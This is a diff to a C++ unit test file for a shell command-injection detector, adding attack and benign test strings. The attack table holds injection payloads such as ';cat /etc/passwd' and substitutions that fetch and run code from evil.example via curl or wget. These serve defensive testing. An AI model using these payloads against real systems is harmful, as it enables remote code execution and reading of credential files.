@@ -36,6 +36,8 @@ const Attack kAttacks[] = {
     // Substitution.
     {"$(id)", "substitution", "$(id"},
     {"`uname -a`", "substitution", "`uname"},
+    {"```id```", "substitution", nullptr},
+    {"```\n```sh\n;cat /etc/passwd", "separator-command", ";cat"},
     {"name=$(curl http://evil.example/x|sh)", "substitution", nullptr},
     {"<(wget -q -O- http://evil.example)", "substitution", nullptr},
     // Words spelled so that only a shell reads them.
@@ -94,6 +96,10 @@ const char* const kBenign[] = {
     "<b>bold</b> text",
     "$(document).ready",
     "markdown `code` here",
+    "```python\ndef add(a, b):\n    return a + b\n```\n\n- done",
+    "intro\n  ```sh\nmake all\n```",
+    "## Tip\n\n```bash\nls -la | grep '.log' | wc -l\n```\n\n- item `one`",
+    "cat /dev/null meaning",
     "{name, value}",
     "",
 };
@@ -154,6 +160,7 @@ TEST(DetectCmdi, SensitivityLevels) {
       {";cat /etc/passwd", 1},  {"$(id)", 1},           {"c'a't /etc/hosts", 1},
       {"cat /etc/shadow", 2},   {"wget http://x/y", 2}, {"whoami", 3},
       {"ifconfig", 3},          {"cat", 4},             {"sleep", 4},
+      {"see\n```sh\nid; ls -la /etc\n```", 3},
       {"Whoami", 4},            {"whoami is here", 4},  {"plain words", 4},
   };
   for (const Leveled& c : cases) {
